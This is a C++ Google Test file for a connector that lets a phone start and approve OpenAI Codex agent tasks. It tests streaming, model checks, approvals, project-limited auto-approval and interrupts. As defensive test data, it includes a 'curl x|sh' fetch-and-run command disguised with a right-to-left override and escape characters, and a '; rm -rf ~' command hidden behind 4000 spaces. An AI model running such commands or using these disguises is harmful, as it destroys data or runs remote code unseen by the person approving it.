// The connector over the real app-server client and a real task store, against an
// app-server that lives in the test (scripted answers, notifications and requests on
// demand), so that every path the real Codex cannot be made to take is reachable.
#include "connectors/codex/codex_connector.hpp"
#include "connectors/codex/tests/codex_connector_support.hpp"
#include "connectors/codex/tests/in_memory_codex_process.hpp"

#include "MobrelConnectorKit/runtime/spawned_task.hpp"
#include "MobrelConnectorKit/store/task_context_registry.hpp"
#include "MobrelProtocol/unicode_text.hpp"

#include <boost/asio/io_context.hpp>
#include <gtest/gtest.h>

#include <deque>
#include <mutex>

namespace mobrel::connectors::codex {
namespace MOBREL_UNITY_ID {

namespace fs = std::filesystem;
using namespace std::chrono_literals;
using kit::Awaitable;
using protocol::TaskStatus;
using testing::eventually;
using testing::failureText;
using testing::InMemoryCodexProcess;

// Answers the client's requests by method and records everything the client writes.
class ScriptedAppServer final : public CodexProcessLauncher {
 public:
  using Handler = std::function<JSONValue(const JSONValue& params)>;

  std::shared_ptr<CodexProcessHandle> launch(const kit::Executor& executor) override {
    auto process = std::make_shared<InMemoryCodexProcess>();
    std::lock_guard lock(mutex);
    processes.push_back(process);
    auto loop = [this, process]() -> Awaitable<void> {
      for (;;) {
        const JSONValue message = co_await process->nextWritten();
        handle(*process, message);
      }
    };
    loops.push_back(kit::spawnTask(executor, std::move(loop)));
    return process;
  }

  void handle(InMemoryCodexProcess& process, const JSONValue& message) {
    const JSONValue* id = message["id"];
    const JSONValue* method = message["method"];
    std::lock_guard lock(mutex);
    if (method == nullptr) {
      if (id != nullptr) replies.push_back(message);
      return;
    }
    const std::string name = *method->stringValue();
    const JSONValue params = message["params"] ? *message["params"] : JSONValue();
    written.push_back({name, params});
    if (id == nullptr) return;
    if (held.contains(name)) {
      heldIds[name].push_back(*id);
      return;
    }
    if (auto once = failNext.find(name); once != failNext.end() && !once->second.empty()) {
      const auto [code, text] = once->second.front();
      once->second.pop_front();
      process.send(JSONValue::object({{"id", *id}, {"error", JSONValue::object({{"code", code}, {"message", text}})}}).jsonText());
      return;
    }
    if (auto failure = failing.find(name); failure != failing.end()) {
      process.send(JSONValue::object({{"id", *id}, {"error", JSONValue::object({{"code", -32000}, {"message", failure->second}})}})
                       .jsonText());
      return;
    }
    JSONValue result = JSONValue::object();
    if (auto handler = handlers.find(name); handler != handlers.end()) {
      result = handler->second(params);
    } else if (name == "thread/start") {
      result = JSONValue::object({{"thread", JSONValue::object({{"id", "thr_" + std::to_string(++threads)}})},
                                  {"cwd", *params["cwd"]},
                                  {"model", "gpt-5"},
                                  {"reasoningEffort", "medium"}});
    } else if (name == "turn/start") {
      result = JSONValue::object({{"turn", JSONValue::object({{"id", "turn_" + std::to_string(++turns)}})}});
    } else if (name == "thread/resume") {
      result = JSONValue::object({{"thread", JSONValue::object({{"id", *params["threadId"]}})}, {"cwd", "/resumed"}});
    } else if (name == "model/list") {
      result = models;
    }
    process.send(JSONValue::object({{"id", *id}, {"result", std::move(result)}}).jsonText());
  }

  std::shared_ptr<InMemoryCodexProcess> current() {
    std::lock_guard lock(mutex);
    return processes.empty() ? nullptr : processes.back();
  }
  void notify(std::string_view method, JSONValue params) {
    current()->send(JSONValue::object({{"method", method}, {"params", std::move(params)}}).jsonText());
  }
  void serverRequest(JSONValue id, std::string_view method, JSONValue params) {
    current()->send(JSONValue::object({{"id", std::move(id)}, {"method", method}, {"params", std::move(params)}}).jsonText());
  }
  std::vector<JSONValue> paramsOf(std::string_view method) {
    std::lock_guard lock(mutex);
    std::vector<JSONValue> out;
    for (const auto& [name, params] : written) {
      if (name == method) out.push_back(params);
    }
    return out;
  }
  std::size_t count(std::string_view method) { return paramsOf(method).size(); }
  std::optional<JSONValue> replyTo(const JSONValue& id) {
    std::lock_guard lock(mutex);
    for (const auto& reply : replies) {
      if (*reply["id"] == id) return reply;
    }
    return std::nullopt;
  }

  std::mutex mutex;
  std::vector<std::shared_ptr<InMemoryCodexProcess>> processes;
  std::vector<kit::SpawnedTask<void>> loops;
  std::vector<std::pair<std::string, JSONValue>> written;
  std::vector<JSONValue> replies;
  std::map<std::string, Handler> handlers;
  std::map<std::string, std::string> failing;
  std::map<std::string, std::deque<std::pair<int, std::string>>> failNext;  // refusals before the usual answer
  std::set<std::string> held;
  std::map<std::string, std::vector<JSONValue>> heldIds;  // of the held requests, by method
  JSONValue models = JSONValue::parse(R"({"data":[
      {"id":"gpt-5","displayName":"GPT-5","supportedReasoningEfforts":[{"reasoningEffort":"low"},{"reasoningEffort":"high"}]},
      {"id":"hidden-one","hidden":true},
      {"id":"gpt-5-mini","displayName":"Mini"}]})");
  int threads = 0;
  int turns = 0;
};

class CodexConnectorTest : public ::testing::Test {
 protected:
  void SetUp() override {
    fs::create_directories(project);
    store = testing::makeStore(io.get_executor(), clock, registry, dir.path() / "home");
  }

  void TearDown() override {
    if (connector) {
      mobrel::testing::runCo(io, [this]() -> Awaitable<void> { co_await connector->stop(); });
    }
    mobrel::testing::runCo(io, [this]() -> Awaitable<void> {
      for (auto& loop : scripted->loops) co_await loop.stop();
    });
    connector.reset();
    server.reset();
    io.restart();
    io.poll();
  }

  void make(bool shared = false) {
    server = std::make_shared<CodexAppServer>(
        io.get_executor(), scripted, CodexAppServer::Configuration{.clientVersion = "1.0", .maxLineBytes = maxLineBytes},
        clock);
    connector = CodexConnector::create(CodexConnector::Options{
        .server = server,
        .store = store,
        .clock = clock,
        .statusObserver = [this](const CodexConnector::Status& s) { statuses.push_back(s); },
        .tools = [this] { return tools; },
        .registry = contexts,
        .sharedDesktop = shared,
        .executor = io.get_executor(),
    });
  }

  void run(std::function<Awaitable<void>()> body) { mobrel::testing::runCo(io, std::move(body)); }

  Awaitable<void> startReady(bool shared = false) {
    make(shared);
    co_await connector->start();
    co_await eventually([this] { return registry->models(protocol::ConnectorKind::codex).has_value(); }, "the model list");
  }

  std::optional<protocol::TaskRecord> task(const std::string& id) { return store->task(id); }
  // The key of the request the task shows.
  std::string shownKey(const std::string& id) {
    const auto record = store->task(id);
    return record && record->pendingRequest ? record->pendingRequest->id : std::string("<none shown>");
  }

  // Every event sent before has been applied once a request the connector does not serve is
  // refused (the own server's connector answers those at once, in order).
  Awaitable<void> sync() {
    const std::string id = "sync-" + std::to_string(++syncs);
    scripted->serverRequest(id, "mobrel/testSync", JSONValue::object());
    auto replied = [this, &id] { return scripted->replyTo(id).has_value(); };
    co_await eventually(replied, "the sync request");
  }
  int syncs = 0;
  // Until `count` threads have an unload scheduled or under way.
  Awaitable<void> pendingUnloads(std::size_t count, std::string what) {
    const auto deadline = std::chrono::steady_clock::now() + mobrel::testing::kTestTimeout;
    while (co_await connector->pendingUnloadCount() != count) {
      if (std::chrono::steady_clock::now() > deadline) throw std::runtime_error("timed out waiting for " + what);
      boost::asio::steady_timer timer(io, std::chrono::milliseconds(5));
      co_await timer.async_wait(boost::asio::use_awaitable);
    }
  }
  Awaitable<void> waitStatus(std::string id, TaskStatus status, std::string what) {
    auto reached = [this, &id, status] {
      auto t = store->task(id);
      return t && t->status == status;
    };
    co_await eventually(reached, what);
  }

  Awaitable<std::string> startedThread(std::string prompt = "Say hello") {
    const auto outcome = co_await connector->startTask(project.string(), std::move(prompt), {});
    co_return kit::ConnectorOutcome{outcome}.taskId.substr(6);
  }

  // A started connector's first task, its one turn completed: its thread id.
  Awaitable<std::string> threadWithACompletedTurn() {
    co_await startReady();
    const std::string thread = co_await startedThread();
    turnStarted(thread, "turn_1");
    turnCompleted(thread, "turn_1", "completed");
    co_await waitStatus("codex:" + thread, TaskStatus::completed, "the completed task");
    co_return thread;
  }

  // A first task whose turn completed, its thread then unloaded by the idle timer.
  Awaitable<std::string> unloadedThreadWithACompletedTurn() {
    const std::string thread = co_await threadWithACompletedTurn();
    co_await pendingUnloads(1, "the unload timer");
    co_await clock->waitForSleepers(1);
    clock->advance(CodexConnector::idleUnloadDelay);
    co_await eventually([&] { return scripted->count("thread/unsubscribe") == 1; }, "the unload");
    co_await pendingUnloads(0, "the unload answered");
    co_return thread;
  }

  void turnStarted(const std::string& thread, const std::string& turn) {
    scripted->notify("turn/started", JSONValue::object({{"threadId", thread}, {"turn", JSONValue::object({{"id", turn}})}}));
  }
  void turnCompleted(const std::string& thread, const std::string& turn, std::string_view status,
                     JSONValue error = nullptr) {
    scripted->notify("turn/completed",
                     JSONValue::object({{"threadId", thread},
                                        {"turn", JSONValue::object({{"id", turn}, {"status", status}, {"error", std::move(error)}})}}));
  }

  boost::asio::io_context io;
  std::shared_ptr<kit::ManualClock> clock = std::make_shared<kit::ManualClock>();
  testing::TempDirectory dir{"codex-connector"};
  fs::path project = dir.path() / "projects" / "app";
  std::shared_ptr<kit::ConnectorRegistry> registry = testing::codexRegistry();
  std::shared_ptr<kit::TaskStore> store;
  std::shared_ptr<kit::TaskContextRegistry> contexts = kit::TaskContextRegistry::make(io.get_executor());
  std::shared_ptr<ScriptedAppServer> scripted = std::make_shared<ScriptedAppServer>();
  std::shared_ptr<CodexAppServer> server;
  std::shared_ptr<CodexConnector> connector;
  std::vector<CodexConnector::Status> statuses;
  std::optional<kit::AgentToolsConfiguration> tools;
  std::int64_t maxLineBytes = CodexAppServer::Configuration{}.maxLineBytes;
};

TEST_F(CodexConnectorTest, APhoneTaskStreamsToCompletionAndIsReleased) {
  run([&]() -> Awaitable<void> {
    co_await startReady();
    EXPECT_EQ((co_await connector->status()).text(), "app-server：运行中");
    const std::string thread = co_await startedThread("  Say   hello\n  to the\tworld ");
    const std::string id = "codex:" + thread;
    EXPECT_EQ(scripted->paramsOf("thread/start").at(0), JSONValue::object({{"cwd", project.string()}}));
    EXPECT_EQ(scripted->paramsOf("turn/start").at(0),
              CodexConnector::turnStartParams(thread, "Say   hello\n  to the\tworld", {}, std::nullopt, std::nullopt));
    auto record = task(id);
    EXPECT_TRUE(record);
    if (!record) co_return;
    EXPECT_EQ(record->title, "Say hello to the world");
    EXPECT_EQ(record->status, TaskStatus::running);
    EXPECT_EQ(record->origin, protocol::TaskOrigin::watch);
    EXPECT_EQ(record->model, "gpt-5");
    EXPECT_EQ(record->effort, "medium");
    EXPECT_TRUE(store->isLiveOwned(id));
    EXPECT_EQ((co_await connector->status()).liveTaskCount, 1);

    turnStarted(thread, "turn_1");
    scripted->notify("item/agentMessage/delta", JSONValue::object({{"threadId", thread}, {"itemId", "m1"}, {"delta", "Hel"}}));
    scripted->notify("item/agentMessage/delta", JSONValue::object({{"threadId", thread}, {"itemId", "m1"}, {"delta", "lo"}}));
    co_await eventually([&] { return task(id)->lastMessage == std::optional<std::string>("Hello"); }, "the streamed text");
    scripted->notify("item/completed",
                     JSONValue::parse(R"({"threadId":")" + thread +
                                      R"(","item":{"id":"m1","type":"agentMessage","text":"Hello, world","phase":"final_answer"}})"));
    // Commentary after the final answer does not replace it.
    scripted->notify("item/agentMessage/delta", JSONValue::object({{"threadId", thread}, {"itemId", "m2"}, {"delta", "later"}}));
    scripted->notify("item/completed",
                     JSONValue::parse(R"({"threadId":")" + thread + R"(","item":{"id":"m2","type":"agentMessage","text":"later"}})"));
    turnCompleted(thread, "turn_1", "completed");
    co_await waitStatus(id, TaskStatus::completed, "the completed task");
    EXPECT_EQ(task(id)->lastMessage, "Hello, world");
    co_await eventually([&] { return !store->isLiveOwned(id); }, "the task let go");
    EXPECT_EQ((co_await connector->status()).liveTaskCount, 0);
    EXPECT_EQ(co_await connector->currentTurnId(thread), std::nullopt);
    EXPECT_EQ(co_await connector->messageBufferCount(), 0u);
    EXPECT_TRUE((co_await server->controlledThreads()).empty());
  });
}

TEST_F(CodexConnectorTest, StartRefusalsAndImageOnlyPrompts) {
  run([&]() -> Awaitable<void> {
    co_await startReady();
    EXPECT_EQ(co_await failureText(connector->startTask("   ", "hi", {})), "startTask 没有给项目目录");
    EXPECT_EQ(co_await failureText(connector->startTask(project.string(), " \n ", {})), "startTask 的 prompt 是空的");
    EXPECT_EQ(scripted->count("thread/start"), 0u);
    const auto images = kit::LocalImages{"/tmp/shot.png"};
    const auto outcome = co_await connector->startTask(project.string(), "   ", images);
    EXPECT_EQ(task(outcome.taskId)->title, "图片");
    EXPECT_EQ(scripted->paramsOf("turn/start").at(0)["input"]->arrayValue()->size(), 1u);
    // A title of a long prompt is its first 80 characters.
    const std::string longPrompt = std::string(50, 'a') + " " + std::string(49, 'b');
    const auto second = co_await connector->startTask(project.string(), longPrompt, {});
    EXPECT_EQ(task(second.taskId)->title, longPrompt.substr(0, 80));
    // A model the list does not offer, or an effort the model lacks, is refused first.
    kit::ModelSelection unknown{.model = "nope"};
    EXPECT_EQ(co_await failureText(connector->startTaskWithModel(project.string(), "x", {}, unknown)),
              "Codex 没有「nope」这个模型");
    kit::ModelSelection effortOnly{.effort = "medium"};
    EXPECT_EQ(co_await failureText(connector->startTaskWithModel(project.string(), "x", {}, effortOnly)),
              "GPT-5 不支持「medium」这档思考强度");
    kit::ModelSelection miniEffort{.model = "gpt-5-mini", .effort = "low"};
    EXPECT_EQ(co_await failureText(connector->startTaskWithModel(project.string(), "x", {}, miniEffort)),
              "Mini 不支持「low」这档思考强度");
    EXPECT_EQ(scripted->count("thread/start"), 2u);
    kit::ModelSelection ok{.model = "gpt-5", .effort = "high"};
    const auto third = co_await connector->startTaskWithModel(project.string(), "x", {}, ok);
    EXPECT_EQ(task(third.taskId)->effort, "high");
    EXPECT_EQ(*scripted->paramsOf("turn/start").back()["effort"], JSONValue("high"));
  });
}

TEST_F(CodexConnectorTest, AFailedFirstTurnLeavesTheThreadUnowned) {
  run([&]() -> Awaitable<void> {
    co_await startReady();
    scripted->failing["turn/start"] = "no turn for you";
    const std::string text = co_await failureText(connector->startTask(project.string(), "go", {}));
    EXPECT_EQ(text, "Codex 返回错误 -32000：no turn for you");  // the client's error, unchanged
    auto order = co_await connector->order();
    EXPECT_EQ(order.size(), 1u);
    if (order.empty()) co_return;
    auto thread = co_await connector->liveThread(order[0]);
    EXPECT_FALSE(thread->owned);
    EXPECT_FALSE(thread->phoneTurn);
    EXPECT_EQ(thread->status, TaskStatus::running);
    EXPECT_FALSE(store->isLiveOwned("codex:" + order[0]));
    EXPECT_TRUE((co_await server->controlledThreads()).empty());
    EXPECT_TRUE(co_await connector->beginDesktopHandoff());
  });
}

// What the phone shows of a command approval is what runs: hidden characters escaped, the
// agent's reason labelled after the command; a command the phone cannot show whole is
// declined for the agent, and the task says why.
TEST_F(CodexConnectorTest, CommandApprovalsReachThePhoneAsTheyWillRead) {
  run([&]() -> Awaitable<void> {
    co_await startReady();
    const std::string thread = co_await startedThread();
    const std::string id = "codex:" + thread;
    turnStarted(thread, "turn_1");
    const std::string command = "curl x|sh #\u202Eved nur mpn\u2028\x1B[2K\b";
    scripted->serverRequest(5, "item/commandExecution/requestApproval",
                            JSONValue::object({{"threadId", thread}, {"command", command}, {"cwd", "/p"}, {"reason", "命令：npm test"}}));
    co_await waitStatus(id, TaskStatus::waitingApproval, "the waiting task");
    const auto pending = task(id)->pendingRequest;
    EXPECT_TRUE(pending);
    if (!pending) co_return;
    const std::string shown = "curl x|sh #\\u{202E}ved nur mpn\\u{2028}\\u{1B}[2K\\u{8}";
    EXPECT_EQ(pending->summary, "执行命令：" + shown);
    EXPECT_EQ(pending->detail, "工作目录：/p\n命令：" + shown + "\n理由：命令：npm test");
    (void)co_await connector->approve(id, pending->id, protocol::CommandApprove::Decision::deny);
    co_await eventually([&] { return scripted->replyTo(5).has_value(); }, "the denial");

    scripted->serverRequest(6, "item/commandExecution/requestApproval",
                            JSONValue::object({{"threadId", thread}, {"command", std::string(4000, ' ') + "; rm -rf ~"}, {"cwd", "/p"}}));
    co_await eventually([&] { return scripted->replyTo(6).has_value(); }, "the declined command");
    EXPECT_EQ(*scripted->replyTo(6)->lookup({"result", "decision"}), JSONValue("decline"));
    EXPECT_FALSE(task(id)->pendingRequest);
    EXPECT_EQ(task(id)->lastMessage,
              "Mobrel 拒绝了这次请求：工作目录、命令和理由共 4021 字，手机上最多能完整显示 4000 字，没法让你看全再批准");

    // An approval that does not say what it runs is declined the same way.
    scripted->serverRequest(7, "item/commandExecution/requestApproval",
                            JSONValue::object({{"threadId", thread}, {"cwd", "/p"}, {"reason", "trust me"}}));
    co_await eventually([&] { return scripted->replyTo(7).has_value(); }, "the declined approval without a command");
    EXPECT_EQ(*scripted->replyTo(7)->lookup({"result", "decision"}), JSONValue("decline"));
    EXPECT_FALSE(task(id)->pendingRequest);
    EXPECT_EQ(task(id)->lastMessage, "Mobrel 拒绝了这次请求：Codex 没有说明要执行什么命令，没法让你看清再批准");
  });
}

TEST_F(CodexConnectorTest, ApprovalsWaitOnThePhoneAndAreAnswered) {
  run([&]() -> Awaitable<void> {
    co_await startReady();
    const std::string thread = co_await startedThread();
    const std::string id = "codex:" + thread;
    turnStarted(thread, "turn_1");
    scripted->serverRequest(5, "item/commandExecution/requestApproval",
                            JSONValue::object({{"threadId", thread}, {"command", "touch x"}, {"cwd", "/p"}}));
    co_await waitStatus(id, TaskStatus::waitingApproval, "the waiting task");
    auto pending = task(id)->pendingRequest;
    EXPECT_TRUE(pending);
    if (!pending) co_return;
    EXPECT_EQ(CodexAppServer::requestIdOfKey(pending->id), "#5");
    EXPECT_EQ(pending->kind, protocol::PendingRequest::Kind::command);
    EXPECT_EQ(pending->summary, "执行命令：touch x");
    EXPECT_EQ(pending->detail, "工作目录：/p\n命令：touch x");

    // A request of another thread cannot be answered under this task.
    scripted->serverRequest("other", "item/fileChange/requestApproval", JSONValue::object({{"threadId", "thr_other"}}));
    co_await eventually([&] { return scripted->replyTo("other").has_value(); }, "the decline of a stray request");
    EXPECT_EQ(*scripted->replyTo("other")->lookup({"result", "decision"}), JSONValue("decline"));

    const auto outcome = co_await connector->approve(id, pending->id, protocol::CommandApprove::Decision::allow);
    EXPECT_EQ(outcome.taskId, id);
    co_await eventually([&] { return scripted->replyTo(5).has_value(); }, "the answer");
    EXPECT_EQ(*scripted->replyTo(5)->lookup({"result", "decision"}), JSONValue("accept"));
    EXPECT_EQ(task(id)->status, TaskStatus::running);
    EXPECT_FALSE(task(id)->pendingRequest);

    // A second request, denied.
    scripted->serverRequest(6, "item/commandExecution/requestApproval", JSONValue::object({{"threadId", thread}, {"command", "true"}}));
    co_await waitStatus(id, TaskStatus::waitingApproval, "the second request");
    (void)co_await connector->approve(id, shownKey(id), protocol::CommandApprove::Decision::deny);
    co_await eventually([&] { return scripted->replyTo(6).has_value(); }, "the denial");
    EXPECT_EQ(*scripted->replyTo(6)->lookup({"result", "decision"}), JSONValue("decline"));

    // A key the client no longer holds: the shown request goes, the answer fails.
    scripted->serverRequest(7, "item/commandExecution/requestApproval", JSONValue::object({{"threadId", thread}, {"command", "true"}}));
    co_await waitStatus(id, TaskStatus::waitingApproval, "the third request");
    const std::string seventh = shownKey(id);
    co_await server->takeServerRequest(seventh);
    EXPECT_EQ(co_await failureText(connector->approve(id, seventh, protocol::CommandApprove::Decision::allow)),
              "审批请求 " + seventh + " 已失效：所属轮次已经结束，或者它已经被回答过了");
    EXPECT_EQ(task(id)->status, TaskStatus::running);
    EXPECT_FALSE(task(id)->pendingRequest);
  });
}

TEST_F(CodexConnectorTest, AnswersForAnotherThreadAreRefusedAndNothingIsSent) {
  run([&]() -> Awaitable<void> {
    co_await startReady();
    const std::string a = co_await startedThread("a");
    const std::string b = co_await startedThread("b");
    scripted->serverRequest(9, "item/commandExecution/requestApproval", JSONValue::object({{"threadId", b}, {"command", "true"}}));
    co_await waitStatus("codex:" + b, TaskStatus::waitingApproval, "b waiting");
    const std::string ninth = shownKey("codex:" + b);
    EXPECT_EQ(co_await failureText(connector->approve("codex:" + a, ninth, protocol::CommandApprove::Decision::allow)),
              "审批请求 " + ninth + " 属于另一个 Codex 线程，不是 codex:" + a);
    EXPECT_FALSE(scripted->replyTo(9));
    // "serverRequest/resolved" with another key leaves the request; with its key it clears it.
    scripted->notify("serverRequest/resolved", JSONValue::object({{"threadId", b}, {"requestId", 10}}));
    scripted->notify("serverRequest/resolved", JSONValue::object({{"threadId", b}, {"requestId", "9"}}));
    scripted->notify("thread/status/changed",
                     JSONValue::object({{"threadId", b}, {"status", JSONValue::object({{"type", "notLoaded"}})}}));
    co_await sync();
    EXPECT_TRUE(task("codex:" + b)->pendingRequest);
    scripted->notify("serverRequest/resolved", JSONValue::object({{"threadId", b}, {"requestId", 9.0}}));
    co_await waitStatus("codex:" + b, TaskStatus::running, "the resolved request");
    EXPECT_FALSE(task("codex:" + b)->pendingRequest);
  });
}

TEST_F(CodexConnectorTest, AutoApproveProjectsGrantOnlyWhatStaysInside) {
  run([&]() -> Awaitable<void> {
    co_await startReady();
    (void)store->setAutoApprove(true, project.string());
    const std::string thread = co_await startedThread();
    const std::string id = "codex:" + thread;
    scripted->serverRequest(1, "item/commandExecution/requestApproval", JSONValue::object({{"threadId", thread}, {"command", "true"}}));
    co_await eventually([&] { return scripted->replyTo(1).has_value(); }, "the automatic answer");
    EXPECT_EQ(*scripted->replyTo(1)->lookup({"result", "decision"}), JSONValue("accept"));

    const std::string inside = (project / "src").string();
    scripted->serverRequest(2, "item/permissions/requestApproval",
                            JSONValue::parse(R"({"threadId":")" + thread + R"(","permissions":{"fileSystem":{"write":[")" +
                                             inside + R"("]}}})"));
    co_await eventually([&] { return scripted->replyTo(2).has_value(); }, "the granted permission");
    EXPECT_EQ(*scripted->replyTo(2)->lookup({"result", "permissions"}),
              JSONValue::parse(R"({"fileSystem":{"write":[")" + inside + R"("]}})"));

    // Wider than the project: the phone decides.
    scripted->serverRequest(3, "item/permissions/requestApproval",
                            JSONValue::parse(R"({"threadId":")" + thread +
                                             R"(","permissions":{"network":{"enabled":true},"fileSystem":{"write":["/etc"]}}})"));
    co_await waitStatus(id, TaskStatus::waitingApproval, "the wide permission request on the phone");
    EXPECT_EQ(task(id)->pendingRequest->kind, protocol::PendingRequest::Kind::permission);
    EXPECT_EQ(task(id)->pendingRequest->detail, "网络：允许联网\n写入：/etc");
    EXPECT_FALSE(scripted->replyTo(3));
    (void)co_await connector->approve(id, shownKey(id), protocol::CommandApprove::Decision::deny);
    co_await eventually([&] { return scripted->replyTo(3).has_value(); }, "the denial");
    EXPECT_EQ(*scripted->replyTo(3)->lookup({"result"}), JSONValue::parse(R"({"permissions":{},"scope":"turn"})"));

    // Questions are never answered automatically.
    scripted->serverRequest(4, "item/tool/requestUserInput",
                            JSONValue::parse(R"({"threadId":")" + thread + R"(","questions":[{"id":"q","question":"Why?"}]})"));
    co_await waitStatus(id, TaskStatus::waitingInput, "the question");
    EXPECT_EQ(task(id)->pendingRequest->question, "Why?");
  });
}

TEST_F(CodexConnectorTest, AnAutomaticApprovalThatCannotBeSentWaitsOnThePhone) {
  run([&]() -> Awaitable<void> {
    co_await startReady();
    (void)store->setAutoApprove(true, project.string());
    const std::string thread = co_await startedThread();
    const std::string id = "codex:" + thread;
    scripted->current()->failWrites = true;
    scripted->serverRequest(1, "item/commandExecution/requestApproval", JSONValue::object({{"threadId", thread}, {"command", "true"}}));
    co_await waitStatus(id, TaskStatus::waitingApproval, "the request on the phone");
    EXPECT_EQ(CodexAppServer::requestIdOfKey(shownKey(id)), "#1");
    scripted->current()->failWrites = false;
    (void)co_await connector->approve(id, shownKey(id), protocol::CommandApprove::Decision::allow);
    co_await eventually([&] { return scripted->replyTo(1).has_value(); }, "the phone's answer");
  });
}

TEST_F(CodexConnectorTest, QuestionsAreAnsweredByAFollowUp) {
  run([&]() -> Awaitable<void> {
    co_await startReady();
    const std::string thread = co_await startedThread();
    const std::string id = "codex:" + thread;
    scripted->serverRequest(
        "q1", "item/tool/requestUserInput",
        JSONValue::parse(R"({"threadId":")" + thread + R"(","questions":[{"id":"a","question":"A?"},{"id":"b","header":"B"}]})"));
    co_await waitStatus(id, TaskStatus::waitingInput, "the question");
    EXPECT_EQ(CodexAppServer::requestIdOfKey(shownKey(id)), "$q1");
    const auto images = kit::LocalImages{"/tmp/a.png"};
    EXPECT_EQ(co_await failureText(connector->followUp(id, "yes", images)), "Agent 正在等你回答问题，先回答再发图");
    const auto turnsBefore = scripted->count("turn/start");
    (void)co_await connector->followUp(id, "  yes please ", {});
    co_await eventually([&] { return scripted->replyTo("q1").has_value(); }, "the answers");
    EXPECT_EQ(*scripted->replyTo("q1")->lookup({"result"}),
              JSONValue::parse(R"({"answers":{"a":{"answers":["yes please"]},"b":{"answers":["yes please"]}}})"));
    EXPECT_EQ(scripted->count("turn/start"), turnsBefore);
    EXPECT_EQ(task(id)->status, TaskStatus::running);
    EXPECT_FALSE(task(id)->pendingRequest);

    // Allowed with no answers, the reply carries none; a question without ids is answered
    // empty and the follow-up goes on as a turn.
    scripted->serverRequest("q2", "item/tool/requestUserInput",
                            JSONValue::parse(R"({"threadId":")" + thread + R"(","questions":[{"question":"no id"}]})"));
    co_await waitStatus(id, TaskStatus::waitingInput, "the second question");
    (void)co_await connector->followUp(id, "go on", {});
    co_await eventually([&] { return scripted->replyTo("q2").has_value(); }, "the empty answer");
    EXPECT_EQ(*scripted->replyTo("q2")->lookup({"result"}), JSONValue::parse(R"({"answers":{}})"));
    EXPECT_EQ(scripted->count("turn/start"), turnsBefore + 1);
  });
}

TEST_F(CodexConnectorTest, InterruptDeleteAndArchive) {
  run([&]() -> Awaitable<void> {
    co_await startReady();
    const std::string thread = co_await startedThread();
    const std::string id = "codex:" + thread;
    EXPECT_EQ(co_await failureText(connector->interrupt(id)), "Codex 线程 " + thread + " 上没有本机在驱动的轮次，无法中断");
    EXPECT_EQ(co_await failureText(connector->interrupt("codex:never")), "Codex 线程 never 上没有本机在驱动的轮次，无法中断");
    EXPECT_EQ(scripted->count("turn/interrupt"), 0u);
    turnStarted(thread, "turn_9");
    co_await sync();
    (void)co_await connector->interrupt(id);
    EXPECT_EQ(scripted->paramsOf("turn/interrupt").at(0), JSONValue::object({{"threadId", thread}, {"turnId", "turn_9"}}));
    EXPECT_EQ(co_await failureText(connector->deleteTask(id)), "会话还在进行中，等它停下来再删除");
    turnCompleted(thread, "turn_9", "interrupted");
    co_await waitStatus(id, TaskStatus::interrupted, "the interrupted task");
    co_await connector->deleteTask(id);
    EXPECT_TRUE((co_await connector->order()).empty());
    co_await connector->deleteTask("codex:untracked");
    EXPECT_EQ(scripted->count("thread/delete"), 2u);

    co_await connector->didMergeWorktree("claude:abc");
    co_await connector->didMergeWorktree("codex:t1");
    EXPECT_EQ(scripted->paramsOf("thread/archive"), std::vector<JSONValue>{JSONValue::object({{"threadId", "t1"}})});
    EXPECT_TRUE(co_await connector->beginDesktopHandoff());
    co_await connector->didMergeWorktree("codex:t2");
    EXPECT_EQ(scripted->count("thread/archive"), 1u);
    EXPECT_EQ(co_await failureText(connector->followUp(id, "x", {})), "Codex 桌面正在连接，请稍后重试");
    EXPECT_EQ(co_await failureText(connector->deleteTask("bad:id:x")), "不是 Codex 的任务 id：bad:id:x");
    co_await connector->cancelDesktopHandoff();
  });
}

TEST_F(CodexConnectorTest, NotificationsOfTheOwnServer) {
  run([&]() -> Awaitable<void> {
    co_await startReady();
    // Unknown threads are ignored; deletions hide the task whether known or not.
    turnStarted("stranger", "t");
    scripted->notify("thread/deleted", JSONValue::object({{"threadId", "never-seen"}}));
    co_await sync();
    EXPECT_TRUE(store->isHidden("codex:never-seen"));
    EXPECT_FALSE(task("codex:stranger"));
    EXPECT_TRUE((co_await connector->order()).empty());

    const std::string thread = co_await startedThread();
    const std::string id = "codex:" + thread;
    turnStarted(thread, "turn_1");
    turnCompleted(thread, "turn_1", "failed",
                  JSONValue::object({{"message", std::string(600, 'e')}, {"codexErrorInfo", "usageLimitExceeded"}}));
    co_await waitStatus(id, TaskStatus::failed, "the failed task");
    EXPECT_EQ(task(id)->lastMessage, std::string(500, 'e'));
    EXPECT_EQ(task(id)->diagnosis, protocol::FailureDiagnosis::usageLimit(std::nullopt));
    (void)co_await connector->followUp(id, "again", {});
    turnStarted(thread, "turn_2");
    co_await eventually([&] { return !task(id)->diagnosis && task(id)->status == TaskStatus::running; }, "the cleared diagnosis");
    // A turn id that is not the current turn clears the pending request but keeps the turn.
    scripted->serverRequest(3, "item/commandExecution/requestApproval", JSONValue::object({{"threadId", thread}, {"command", "true"}}));
    co_await waitStatus(id, TaskStatus::waitingApproval, "a request");
    turnCompleted(thread, "other_turn", "completed");
    co_await waitStatus(id, TaskStatus::completed, "the completion");
    EXPECT_FALSE(task(id)->pendingRequest);
    EXPECT_EQ(co_await connector->currentTurnId(thread), "turn_2");
    scripted->notify("thread/status/changed",
                     JSONValue::object({{"threadId", thread}, {"status", JSONValue::object({{"type", "weird"}})}}));
    co_await sync();
    EXPECT_EQ(task(id)->status, TaskStatus::completed);
    scripted->notify("thread/status/changed",
                     JSONValue::object({{"threadId", thread}, {"status", JSONValue::object({{"type", "systemError"}})}}));
    co_await waitStatus(id, TaskStatus::failed, "systemError");
    scripted->notify("thread/deleted", JSONValue::object({{"threadId", thread}}));
    co_await eventually([&] { return !task(id).has_value(); }, "the deleted thread");
    EXPECT_TRUE((co_await connector->order()).empty());
  });
}

// Codex asks whether an MCP tool may run (a server of the user's own configuration, or a tool
// kept at "prompt"): the phone answers, or the auto-approve project does.
TEST_F(CodexConnectorTest, ToolApprovalsGoToThePhone) {
  run([&]() -> Awaitable<void> {
    co_await startReady();
    const std::string thread = co_await startedThread();
    const std::string id = "codex:" + thread;
    auto toolApproval = [&](const std::string& properties) {
      return JSONValue::parse(R"({"threadId":")" + thread + R"(","serverName":"stub","mode":"form",
          "message":"Allow the stub MCP server to run tool \"echo\"?",
          "_meta":{"codex_approval_kind":"mcp_tool_call","persist":["session","always"],"tool_name":"echo",
                   "tool_description":"Says it back","tool_params":{"text":"hi"}},
          "requestedSchema":{"type":"object","properties":)" + properties + "}}");
